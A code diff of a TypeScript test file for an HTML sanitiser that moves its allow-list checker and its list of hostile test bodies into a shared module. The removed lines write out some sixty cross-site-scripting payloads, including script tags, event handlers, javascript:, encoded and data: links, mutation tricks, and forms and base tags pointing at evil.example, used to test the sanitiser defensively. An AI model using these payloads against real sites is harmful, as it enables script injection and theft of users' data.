@@ -4,70 +4,20 @@
 import { Window as FinestraHappyDom } from 'happy-dom';
 import type { WindowLike } from 'dompurify';
 import { afterAll, describe, expect, it, vi } from 'vitest';
+import { descrivi, problemi, vettori } from '#/schermate/lettore/ostili.node.ts';
 import { DomNonDisponibile, preparaHtml, segnapostoVideo } from '#/schermate/lettore/preparaHtml';
-
-const XHTML = 'http://www.w3.org/1999/xhtml';
-
-// The policy, written out again on its own so that a slip in the sanitiser's tables shows here.
-const elementiAmmessi = new Set([
-  'p', 'br', 'hr', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'blockquote', 'pre', 'div', 'span', 'strong',
-  'b', 'em', 'i', 'u', 's', 'del', 'ins', 'mark', 'small', 'sub', 'sup', 'code', 'kbd', 'abbr', 'cite',
-  'q', 'time', 'a', 'ul', 'ol', 'li', 'dl', 'dt', 'dd', 'table', 'caption', 'thead', 'tbody', 'tfoot',
-  'tr', 'th', 'td', 'figure', 'figcaption', 'img', segnapostoVideo.tag,
-]);
-const attributiAmmessi: Record<string, readonly string[]> = {
-  a: ['href', 'title'],
-  abbr: ['title'],
-  h3: ['class'],
-  img: ['src', 'alt', 'title', 'width', 'height'],
-  ol: ['start', 'reversed'],
-  td: ['colspan', 'rowspan'],
-  th: ['colspan', 'rowspan', 'scope'],
-  time: ['datetime'],
-  [segnapostoVideo.tag]: [segnapostoVideo.attributo],
-};
-const web = /^https?:\/\/[^\s\p{Cc}"'<>\\]+$/iu;
-const collegamento = /^(?:https?:\/\/|mailto:|tel:)[^\s\p{Cc}"'<>\\]+$/iu;
-
-function valoreAmmesso(tag: string, nome: string, valore: string): boolean {
-  if (nome === 'href') return collegamento.test(valore);
-  if (nome === 'src') return web.test(valore);
-  if (nome === segnapostoVideo.attributo) return valore === '' || web.test(valore.replace(/^\/\//, 'https://'));
-  if (nome === 'class') return tag === 'h3' && valore === 'vl-sub';
-  return true;
-}
-
-/** Everything in the parsed text that the article may not hold, as readable findings. */
-function problemi(documento: Document): string[] {
-  const trovati: string[] = [];
-  for (const intruso of documento.head.children) trovati.push(`<${intruso.localName}> in head`);
-  for (const radice of [documento.documentElement, documento.body])
-    for (const { name } of radice.attributes) trovati.push(`<${radice.localName} ${name}>`);
-  for (const el of documento.body.querySelectorAll('*')) {
-    const tag = el.localName;
-    if (el.namespaceURI !== XHTML) trovati.push(`<${tag}> in ${el.namespaceURI ?? 'no namespace'}`);
-    if (!elementiAmmessi.has(tag)) trovati.push(`<${tag}>`);
-    for (const { name, value } of el.attributes) {
-      if (!(attributiAmmessi[tag] ?? []).includes(name)) trovati.push(`<${tag} ${name}>`);
-      else if (!valoreAmmesso(tag, name, value)) trovati.push(`<${tag} ${name}=${JSON.stringify(value)}>`);
-    }
-  }
-  return trovati;
-}
 
 const happyDom = new FinestraHappyDom();
 afterAll(() => happyDom.happyDOM.close());
 
-/** The text parsed twice, by jsdom and by happy-dom, as the renderer's parser would see it. */
-function problemiInEntrambi(html: string): string[] {
-  return [
-    ...problemi(new DOMParser().parseFromString(html, 'text/html')),
-    ...problemi(new happyDom.DOMParser().parseFromString(html, 'text/html') as unknown as Document),
-  ];
-}
-
 function analizza(html: string): Document {
   return new DOMParser().parseFromString(html, 'text/html');
+}
+
+/** The findings in the text parsed twice, by jsdom and by happy-dom. */
+function problemiInEntrambi(html: string): string[] {
+  const secondo = new happyDom.DOMParser().parseFromString(html, 'text/html') as unknown as Document;
+  return [...problemi(descrivi(analizza(html))), ...problemi(descrivi(secondo))];
 }
 
 describe('preparaHtml: subtitles and empty paragraphs', () => {
@@ -98,72 +48,8 @@ describe('preparaHtml: subtitles and empty paragraphs', () => {
 });
 
 describe('preparaHtml: hostile bodies', () => {
-  const vettori: Array<[string, string]> = [
-    ['script', '<p>a</p><script>alert(1)</script>'],
-    ['SCRIPT in capitals', '<SCRIPT>alert(1)</SCRIPT>'],
-    ['ScRiPt with a source', '<ScRiPt src="https://evil.example/x.js"></ScRiPt>'],
-    ['script with line breaks in its tags', '<script\n>alert(1)</script\n>'],
-    ['script split around a script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
-    ['script nested in brackets', '<<script>script>alert(1)<</script>/script>'],
-    ['img onerror', '<img src=x onerror=alert(1)>'],
-    ['IMG ONERROR in capitals on a real picture', '<IMG SRC="https://x.it/a.png" ONERROR="alert(1)">'],
-    ['img onload and onmouseover', '<img src="https://x.it/a.png" onload="alert(1)" onmouseover="alert(1)">'],
-    ['img with slashes for blanks', '<img/src="x"/onerror=alert(1)>'],
-    ['img javascript source', '<img src="javascript:alert(1)">'],
-    ['img data source', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
-    ['svg script', '<svg><script>alert(1)</script></svg>'],
-    ['svg onload', '<svg onload=alert(1)>'],
-    ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>'],
-    ['svg foreignObject', '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>'],
-    ['svg animate', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
-    ['javascript link', '<a href="javascript:alert(1)">clic</a>'],
-    ['JaVaScRiPt link', '<a href="JaVaScRiPt:alert(1)">clic</a>'],
-    ['link of decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">clic</a>'],
-    ['link of hexadecimal entities', '<a href="&#x6A;avascript:alert(1)">clic</a>'],
-    ['link with zero-padded entities', '<a href="&#0000106avascript:alert(1)">clic</a>'],
-    ['link with &colon;', '<a href="javascript&colon;alert(1)">clic</a>'],
-    ['scheme split by an encoded tab', '<a href="jav&#x09;ascript:alert(1)">clic</a>'],
-    ['scheme split by a tab', '<a href="jav\tascript:alert(1)">clic</a>'],
-    ['scheme split by a line break', '<a href="java\nscript:alert(1)">clic</a>'],
-    ['scheme after blanks and a control character', '<a href=" \u0001javascript:alert(1)">clic</a>'],
-    ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">clic</a>'],
-    ['data:text/html link in clear', '<a href="data:text/html,<script>alert(1)</script>">clic</a>'],
-    ['vbscript, file and intent links', '<a href="vbscript:msgbox(1)">a</a><a href="file:///etc/passwd">b</a><a href="intent://x#Intent;end">c</a>'],
-    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
-    ['iframe javascript source', '<iframe src="javascript:alert(1)"></iframe>'],
-    ['iframe data source', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
-    ['iframe with handlers and sandbox escape', '<iframe src="https://www.youtube.com/embed/x" onload="alert(1)" allow="camera" sandbox></iframe>'],
-    ['form', '<form action="https://evil.example/"><input name="q"><button formaction="javascript:alert(1)">Invia</button></form>'],
-    ['base', '<base href="https://evil.example/"><p><a href="https://x.it">x</a></p>'],
-    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
-    ['object', '<object data="javascript:alert(1)"></object>'],
-    ['object with data and param', '<object data="data:text/html,<script>alert(1)</script>"><param name="x" value="y"></object>'],
-    ['embed', '<embed src="https://evil.example/x.swf">'],
-    ['style overlay', '<style>body,#root{position:fixed;inset:0;z-index:99999;background:red}</style><p>x</p>'],
-    ['style import', '<style>@import "https://evil.example/x.css";</style>'],
-    ['inline fixed overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">overlay</div>'],
-    ['style url(javascript:)', '<p style="background:url(javascript:alert(1))">x</p>'],
-    ['style expression', '<p style="width:expression(alert(1))">x</p>'],
-    ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
-    ['noscript title break-out', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
-    ['math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
-    ['math textarea path', '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">'],
-    ['form and math nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
-    ['svg style across a paragraph end', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
-    ['template', '<template><img src=x onerror=alert(1)></template>'],
-    ['xmp, textarea and title', '<xmp><img src=x onerror=alert(1)></xmp><textarea><img src=x onerror=alert(1)></textarea><title>x</title>'],
-    ['comment tricks', '<!--><img src=x onerror=alert(1)>--><div><!-- --><img src=x onerror=alert(1)> --></div>'],
-    ['handlers on harmless elements', '<details open ontoggle=alert(1)><summary>x</summary></details><p onclick="alert(1)">y</p>'],
-    ['media with handlers', '<video><source onerror=alert(1)></video><audio src=x onerror=alert(1)></audio>'],
-    ['body onload', '<body onload=alert(1)><p>x</p></body>'],
-    ['focus tricks', '<input autofocus onfocus=alert(1)><select autofocus onfocus=alert(1)></select>'],
-    ['names that clobber the document', '<p id="root" class="app">x</p><img name="getElementById" src="https://x.it/a.png">'],
-    ['link attributes that reach outside', '<a href="https://x.it" target="_top" ping="https://evil.example" rel="opener" data-x="1" aria-owns="root" onclick="alert(1)">x</a>'],
-    ['srcset and sizes', '<img src="https://x.it/a.png" srcset="javascript:alert(1) 1x, https://evil.example/b.png 2x" sizes="100vw">'],
-  ];
-
   it.each(vettori)('%s: the raw text is hostile (the check can tell)', (_caso, html) => {
-    expect(problemi(analizza(html))).not.toEqual([]);
+    expect(problemi(descrivi(analizza(html)))).not.toEqual([]);
   });
 
   it.each(vettori)('%s: nothing hostile is left', (_caso, html) => {
